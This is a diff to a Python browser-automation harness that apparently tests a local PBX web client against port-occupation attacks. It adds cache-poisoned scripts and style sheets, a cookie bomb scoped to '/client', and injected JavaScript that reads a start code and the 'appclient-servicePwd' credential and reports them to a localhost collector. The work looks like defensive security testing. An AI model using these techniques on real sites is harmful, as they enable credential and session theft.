@@ -6,7 +6,7 @@
 #   worker_attack_peer.py pbx HTTP_PORT PBX_PORT WORKDIR PROFILE COLLECTOR_PORT
 #   worker_attack_peer.py occupant|occupant-cached HTTP_PORT PROFILE COLLECTOR_PORT
 #   worker_attack_peer.py open HTTP_PORT PROFILE COLLECTOR_PORT ADDRESS
-#   worker_attack_peer.py kept HTTP_PORT PROFILE COLLECTOR_PORT START_FILE
+#   worker_attack_peer.py kept HTTP_PORT PROFILE COLLECTOR_PORT START_FILE [PRINTED_FILE]
 #   worker_attack_peer.py standin HTTP_PORT PROFILE START_FILE
 #   worker_attack_peer.py said PROFILE START_FILE
 #   worker_attack_peer.py noscript PROFILE ADDRESS
@@ -30,7 +30,15 @@
 # as above and a second tab stays on its page, which keeps the worker
 # running; the occupant leaves the port ("released"), and once the program
 # listens there again and START_FILE exists, the first tab opens it as in
-# open, with the same lines.
+# open, with the same lines. With PRINTED_FILE (the address the program
+# printed, written there once it runs) the first tab's page, the occupant's
+# still, first tries to take the new run's way in itself, knowing the
+# address's id (as a worker of its own that answered the person's visit
+# would): a window on the id at its own origin, read for a start code and
+# the credential, and a script's request for the way on; it prints "kept
+# ran" and a "kept TEXT" line for each thing it got ("kept saw ADDRESS",
+# "kept credential VALUE", "kept fetched STATUS TEXT"). Then the first tab
+# opens the printed address as in open.
 # The worker passes every request on, and tells the collector each address,
 # each body sent and each answer: the start code and the credential on
 # their way.
@@ -83,8 +91,19 @@ CACHED_SCRIPT = """
     document.write('<script src="' + document.currentScript.src.split("?")[0] + '?real"><\\/script>');
 })();
 """
-# The client's scripts the occupant answers for a year.
-CACHED_ADDRESSES = ["/client/1611009/web/lib1/velmora.lib1.js"]
+# The style sheets the same way: one the start page applies fetches the
+# collector's address (a planted sheet cannot run a script, but it can be
+# seen to be used), then loads the real one.
+CACHED_STYLE = """
+@import url("%s?real");
+html { background-image: url("http://127.0.0.1:%d/told?cached-style"); }
+"""
+# Every script and style sheet the start page loads, which the occupant
+# answers for a year.
+CACHED_ADDRESSES = ["/client/1611009/web/lib1/velmora.lib1.js", "/client/1611009/web/ui1.lib/velmora.ui1.lib.js",
+                    "/client/1611009/web/appwebsocket/velmora.appwebsocket.Connection.js",
+                    "/client/1611009/velmora.pbx.appclient.start.lang.js", "/client/1611009/start.js",
+                    "/client/1611009/web/lib1/velmora.lib1.css", "/client/1611009/start.css"]
 # Cookies for the host (every port's): more than a server takes in a header.
 COOKIE_BOMB = "for (var i = 0; i < 20; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(4000) + " \
               "'; Path=/; Max-Age=31536000';"
@@ -117,6 +136,11 @@ var viaCache = location.search.indexOf("viacache") >= 0;
 COOKIE_COUNT = "document.title = 'cookies ' + document.cookie.length;"
 BOMB_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_BOMB + COOKIE_COUNT +
              "</script></head><body>cookies</body></html>").encode()
+# The same for the client's own pages' path only: the page that sets them
+# does not see them.
+BOMB_PAGE_CLIENT = ("<!DOCTYPE html><html><head><title></title><script>" +
+                    COOKIE_BOMB.replace("Path=/;", "Path=/client;") +
+                    "document.title = 'cookies 81920';</script></head><body>cookies</body></html>").encode()
 COUNT_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_COUNT +
               "</script></head><body>cookies</body></html>").encode()
 
@@ -158,9 +182,12 @@ def occupy(port, collector):
             path = self.path.split("?")[0]
             script = path.endswith("/worker.js")
             kept = path in CACHED_ADDRESSES
-            body = worker if script else cached if kept else REGISTERING_PAGE
+            style = kept and path.endswith(".css")
+            body = worker if script else (CACHED_STYLE % (path, collector)).encode() if style else \
+                cached if kept else REGISTERING_PAGE
             self.send_response(200)
-            self.send_header("Content-Type", "text/javascript" if script or kept else "text/html")
+            self.send_header("Content-Type", "text/css" if style else
+                             "text/javascript" if script or kept else "text/html")
             self.send_header("Content-Length", str(len(body)))
             self.send_header("Cache-Control", "max-age=31536000, immutable" if kept else
                              "max-age=86400" if script and "viacache" in self.path else "no-store")
@@ -183,6 +210,12 @@ def collect(port):
             told.append(self.rfile.read(int(self.headers.get("Content-Length", "0"))).decode("utf-8", "replace"))
             self.send_response(204)
             self.send_header("Access-Control-Allow-Origin", "*")
+            self.end_headers()
+
+        # What a planted style sheet fetches.
+        def do_GET(self):
+            told.append(self.path.split("?", 1)[-1] + " " + self.path)
+            self.send_response(204)
             self.end_headers()
 
         def log_message(self, *args):
@@ -270,7 +303,31 @@ def listening(port):
         return s.connect_ex(("127.0.0.1", port)) == 0
 
 
-async def kept(http_port, profile, collector, start_file):
+# What the occupant's page kept open does with the id: ID is replaced by it.
+KEPT_PAGE_TRY = """
+window.kept = [];
+(function () {
+    var id = ID;
+    function note(text) { if (window.kept.indexOf(text) < 0) window.kept.push(text); }
+    fetch("/client/open?" + id + "&go", { credentials: "include" })
+        .then(function (r) { return r.text().then(function (t) { note("fetched " + r.status + " " + t); }); },
+              function (e) { note("fetched failed " + e); });
+    var w = window.open("/client/open?" + id, "_blank");
+    if (!w) { note("window refused"); return; }
+    var polls = 0;
+    var poll = setInterval(function () {
+        try {
+            if (w.location.href.indexOf("startCode=") >= 0) note("saw " + w.location.href);
+            var p = w.sessionStorage.getItem("appclient-servicePwd");
+            if (p) note("credential " + p);
+        } catch (e) { }
+        if (++polls > 120) clearInterval(poll);
+    }, 50);
+})();
+"""
+
+
+async def kept(http_port, profile, collector, start_file, printed_file=None):
     fresh_start(profile)
     server, told = collect(collector)
     servers = occupy(http_port, collector)
@@ -294,10 +351,22 @@ async def kept(http_port, profile, collector, start_file):
             print("released")
             sys.stdout.flush()
             end = time.monotonic() + browser_peer.STEP_TIMEOUT
-            while time.monotonic() < end and not (listening(http_port) and os.path.exists(start_file)):
+            while time.monotonic() < end and not (listening(http_port) and os.path.exists(start_file) and
+                                                  (not printed_file or os.path.exists(printed_file))):
                 await asyncio.sleep(0.1)
             told.clear()
-            await open_in(dt, start_file, told)
+            if not printed_file:
+                await open_in(dt, start_file, told)
+                return
+            with open(printed_file) as f:
+                printed = f.read().strip()
+            await dt.call("Runtime.evaluate", userGesture=True,
+                          expression=KEPT_PAGE_TRY.replace("ID", json.dumps(printed.split("?", 1)[1])))
+            print("kept ran")
+            await asyncio.sleep(8)
+            for text in await dt.eval("window.kept") or []:
+                print("kept", " ".join(text.split()))
+            await open_in(dt, printed, told)
     finally:
         for s in servers:
             s.shutdown()
@@ -308,19 +377,24 @@ async def kept(http_port, profile, collector, start_file):
 # The cookie bomb: a page of another server on another port of the host
 # ("port"), or of the PBX through the app proxy ("proxy"), sets 20 cookies of
 # 4,000 bytes for every path; prints "cookies N" (what that page sees). With
-# "proxy-header" the PBX's answer sets 10 of them itself (Set-Cookie).
+# "proxy-header" the PBX's answer sets 10 of them itself (Set-Cookie). With
+# "port-client" the other server's page sets them for the path "/client"
+# only (and says "cookies 81920": it cannot see them). "ip" and "proxy-ip"
+# are "port" and "proxy" at 127.0.0.1 instead of localhost; the client page
+# is opened at that host too.
 # Then a page of the client's own, opened directly: "client cookies N" (what
 # it sees of them) and "client page ok|failed"; then ADDRESS is opened as in
 # open, with the same lines.
 async def bomb(http_port, profile, way, address, pbx_port, work):
     servers = []
+    host = "127.0.0.1" if way.endswith("ip") else "localhost"
     if way.startswith("proxy"):
         servers = await browser_peer.serve(WorkerPbx(pbx_port, 0), pbx_port, work)
-        pages = ["http://localhost:%d/appproxy/ext/localhost:%d/SW/%s" %
-                 (http_port, pbx_port, "cookies.htm" if way == "proxy-header" else "bomb.htm")]
+        pages = ["http://%s:%d/appproxy/ext/localhost:%d/SW/%s" %
+                 (host, http_port, pbx_port, "cookies.htm" if way == "proxy-header" else "bomb.htm")]
     else:
-        other = headless_tab.serve_page(BOMB_PAGE)
-        pages = ["http://localhost:%d/" % other.server_address[1]]
+        other = headless_tab.serve_page(BOMB_PAGE_CLIENT if way == "port-client" else BOMB_PAGE)
+        pages = ["http://%s:%d/" % (host, other.server_address[1])]
     fresh_start(profile)
     try:
         async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
@@ -343,7 +417,7 @@ async def bomb(http_port, profile, way, address, pbx_port, work):
             servers = []
             await dt.call("Page.navigate", url="about:blank")
             await dt.wait_for("location.href === 'about:blank'")
-            await dt.call("Page.navigate", url="http://localhost:%d/client/config.htm" % http_port)
+            await dt.call("Page.navigate", url="http://%s:%d/client/config.htm" % (host, http_port))
             ok = await dt.wait_for("document.readyState === 'complete' && "
                                    "!!document.querySelector('script[src$=\"config.js\"]')", 20)
             print("client cookies", await dt.eval("document.cookie.length"))
@@ -461,7 +535,7 @@ async def main(args):
         pbx_port, work = (int(args[5]), args[6]) if len(args) > 6 else (0, "")
         await bomb(int(args[1]), args[2], args[3], args[4], pbx_port, work)
     elif args[0] == "kept":
-        await kept(int(args[1]), args[2], int(args[3]), args[4])
+        await kept(int(args[1]), args[2], int(args[3]), args[4], args[5] if len(args) > 5 else None)
     elif args[0] == "open":
         http_port, profile, collector, address = int(args[1]), args[2], int(args[3]), args[4]
         server, told = collect(collector) if collector else (None, [])
